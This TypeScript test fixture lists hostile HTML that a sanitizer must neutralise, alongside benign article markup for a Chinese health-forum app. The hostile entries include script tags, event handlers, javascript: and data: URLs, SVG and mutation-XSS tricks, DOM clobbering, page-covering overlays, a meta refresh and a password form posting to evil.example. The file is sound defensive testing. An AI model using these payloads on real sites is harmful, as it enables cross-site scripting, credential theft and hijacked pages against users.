/** Hostile markup a compromised or careless backend could send; each must come out harmless. */
export const HOSTILE: [name: string, html: string][] = [
  ['a script tag', '<p>前</p><script>window.__pwned = 1</script><p>后</p>'],
  [
    'an event handler',
    '<img src="/seed/a.png" onerror="window.__pwned = 1"><p onclick="window.__pwned = 1">点我</p>',
  ],
  ['a javascript: link', '<a href="javascript:window.__pwned=1">链接</a>'],
  ['an obfuscated javascript: link', '<a href="  jav&#x09;ascript:window.__pwned=1">链接</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">链接</a>'],
  [
    'an SVG payload',
    '<svg><script>window.__pwned=1</script><a xlink:href="javascript:1"><text>x</text></a></svg>',
  ],
  ['an SVG with onload', '<svg onload="window.__pwned=1"><circle r="5"/></svg>'],
  ['a data: picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['a data: link', '<a href="data:text/html,<script>window.__pwned=1</script>">打开</a>'],
  ['an iframe', '<iframe src="https://evil.example/"></iframe>'],
  ['a style tag', '<style>body{display:none}</style><p>正文</p>'],
  ['a style url', '<p style="background-image: url(javascript:alert(1)); color: red">文字</p>'],
  [
    'a page-covering overlay',
    '<div style="position: fixed; top: 0; left: 0; width: 100%; z-index: 9999">覆盖</div>',
  ],
  ['a negative margin over the page', '<p style="margin-top: -600px; margin-left: -200px">盖住上方</p>'],
  ['a CSS expression', '<p style="width: expression(alert(1))">旧浏览器</p>'],
  ['a form that posts away', '<form action="https://evil.example/"><input name="password"></form>'],
  ['a mutation trick', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></noscript>'],
  ['a clobbering id', '<img name="cookie" id="config" src="/seed/a.png">'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  [
    'a video that runs script',
    '<video src="/seed/v.mp4" onplay="window.__pwned=1" poster="javascript:1"></video>',
  ],
]

/** Markup articles really carry: a stored picture, an outside link and an in-app link. */
export const BENIGN: [name: string, html: string][] = [
  ['a stored picture', '<p>配图</p><img src="/seed/article-inline.png" alt="配图">'],
  ['an outside link', '<a href="https://www.nhc.gov.cn/">国家卫生健康委员会</a>'],
  ['an in-app link', '<a href="#/health-forum/real-details?id=102">相关资讯</a>'],
]
